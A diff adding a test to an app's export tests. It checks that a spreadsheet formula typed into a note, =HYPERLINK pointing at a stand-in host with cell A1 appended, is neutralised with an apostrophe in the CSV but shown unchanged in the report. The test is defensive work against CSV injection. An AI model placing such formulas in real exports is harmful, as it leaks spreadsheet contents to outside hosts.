@@ -93,6 +93,17 @@ describe('exporting an episode', () => {
     expect(a.platform.reports.pages[0].facts.at(-1)?.value).toBe('4 min');
   });
 
+  test('a note a spreadsheet would run gets its apostrophe in the CSV only; the report shows it as typed', async () => {
+    const a = await startedApp();
+    const id = await openEpisode(a);
+    const typed = '=HYPERLINK("http://x?"&A1,"see")';
+    await query(a, 'UPDATE annotations_table SET titulo = ?, descripcion = ? WHERE idEpisodio = ? AND titulo = ?', [typed, '-2 ml', id, 'Later']);
+    await tap(a);
+    const csv = await [...a.platform.files.written.values()][0].text();
+    expect(csv).toContain(`,"'=HYPERLINK(""http://x?""&A1,""see"")","'-2 ml"\r\n`);
+    expect(a.platform.reports.pages[0].notes.rows.at(-1)).toMatchObject({ title: typed, description: '-2 ml' });
+  });
+
   test('in Russian and Fahrenheit, as the settings say at the tap', async () => {
     const a = await startedApp();
     await openEpisode(a, String(T0 + 6 * MIN));
